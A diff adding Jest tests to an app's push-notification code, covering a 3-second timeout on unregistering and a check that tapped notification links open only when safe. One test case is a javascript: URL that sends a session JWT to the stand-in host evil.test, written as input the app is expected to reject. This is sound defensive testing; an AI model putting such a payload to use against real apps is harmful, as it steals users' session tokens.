@@ -137,6 +137,28 @@ describe('unregisterPushNotifications', () => {
     ]);
   });
 
+  it('waits at most 3 s for a registration that never answers', async () => {
+    let answer: (value: unknown) => void = () => undefined;
+    api.on('POST', '/auth/push-tokens', () => new Promise((resolve) => (answer = resolve)));
+    const registering = registerPushNotifications().catch(() => undefined);
+    await waitForRequest('POST');
+    jest.useFakeTimers();
+    try {
+      let done = false;
+      const leaving = unregisterPushNotifications().then(() => (done = true));
+      await jest.advanceTimersByTimeAsync(2900);
+      expect(done).toBe(false);
+      await jest.advanceTimersByTimeAsync(100);
+      await leaving;
+      expect(done).toBe(true);
+      expect(api.requests('DELETE', '/auth/push-tokens')).toHaveLength(0);
+    } finally {
+      jest.useRealTimers();
+      answer({ status: 503, json: { message: 'late' } });
+      await registering;
+    }
+  });
+
   it('forgets the token even when the removal fails', async () => {
     await registerPushNotifications();
     api.on('DELETE', '/auth/push-tokens', { status: 503, json: { message: 'later' } });
@@ -190,6 +212,24 @@ describe('subscribeToNotificationLinks', () => {
     notifications.__tap(tap('n2', { type: 'login_confirmation', request_id: 7, url: 'mivalo://chat/3' }));
     expect(alert).not.toHaveBeenCalled();
     expect(openURL).toHaveBeenCalledWith('mivalo://chat/3');
+    subscription.remove();
+  });
+
+  it.each([
+    ['a link into the app', 'mivalo-specialist://chat/3', true],
+    ['a web page', 'https://mivalo.test/news/1', true],
+    ['script', 'javascript:fetch("//evil.test?"+sessionStorage.dusmek_jwt)', false],
+    ['an Android intent', 'intent://chat/3#Intent;scheme=mivalo;end', false],
+  ])('opens a tapped notification’s link only when it is safe: %s', (_, url, opens) => {
+    const subscription = subscribeToNotificationLinks();
+    notifications.__tap(tap('n4', { type: 'message', url }));
+    if (opens) {
+      expect(openURL).toHaveBeenCalledWith(url);
+      expect(alert).not.toHaveBeenCalled();
+    } else {
+      expect(openURL).not.toHaveBeenCalled();
+      expect(alert).toHaveBeenCalledWith('Ошибка', 'Некорректная ссылка', undefined);
+    }
     subscription.remove();
   });
 
